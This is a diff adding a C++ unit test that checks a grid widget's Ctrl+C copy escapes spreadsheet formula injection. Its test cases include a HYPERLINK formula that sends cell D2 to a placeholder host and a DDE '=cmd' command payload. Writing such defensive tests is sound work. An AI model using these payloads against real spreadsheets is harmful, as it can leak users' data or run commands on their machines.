@@ -227,6 +227,48 @@ TEST_F(ShownGrid, CtrlCCopiesTheSelectedRowsAsTabSeparatedText)
         << "hidden columns are left out; a field with a tab or quote is quoted";
 }
 
+// Copied text that a spreadsheet would run as a formula is pasted there as text; number
+// cells stay numbers, and a number cell never carries anything but a number.
+TEST_F(ShownGrid, CopiedTextThatLooksLikeAFormulaIsPastedAsText)
+{
+    grid.SetCol(2);
+    grid.SetRow(-1);
+    grid.SetCellType(SpreadGrid::CellTypeNumber);
+    grid.SetTypeNumberDecPlaces(0);
+    grid.SetTypeNumberShowSep(true);
+    struct Case
+    {
+        const char* name;
+        int col; // 1 text, 2 number
+        QString text;
+        QString copied;
+    } cases[] = {
+        {"hyperlink", 1, R"x(=HYPERLINK("http://x/?"&D2,"y"))x",
+         R"x("'=HYPERLINK(""http://x/?""&D2,""y"")")x"},
+        {"command", 1, "=cmd|'/c calc'!A1", "'=cmd|'/c calc'!A1"},
+        {"plus", 1, "+1+1", "'+1+1"},
+        {"minus", 1, "-2+3", "'-2+3"},
+        {"at", 1, "@SUM(A1)", "'@SUM(A1)"},
+        {"tab first", 1, "\tcalc", "\"'\tcalc\""},
+        {"CR first", 1, "\rcalc", "\"'\rcalc\""},
+        {"negative number as text", 1, "-5", "'-5"},
+        {"equals sign inside", 1, "a=b", "a=b"},
+        {"plain text", 1, "김철수", "김철수"},
+        {"empty text", 1, "", ""},
+        {"negative number", 2, "-5", "-5"},
+        {"number with separators", 2, "-1234", "-1,234"},
+        {"formula in a number cell", 2, "=1+1", ""},
+        {"empty number", 2, "", ""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        grid.SetText(c.col, 3, c.text);
+        grid.SetActiveCell(c.col, 3);
+        QTest::keyClick(&grid, Qt::Key_C, Qt::ControlModifier);
+        EXPECT_EQ(QApplication::clipboard()->text().toStdString(), c.copied.toStdString());
+    }
+}
+
 TEST_F(ShownGrid, KeyDownReportsCodeAndShiftAndMaySwallowTheKey)
 {
     grid.SetOperationMode(3);
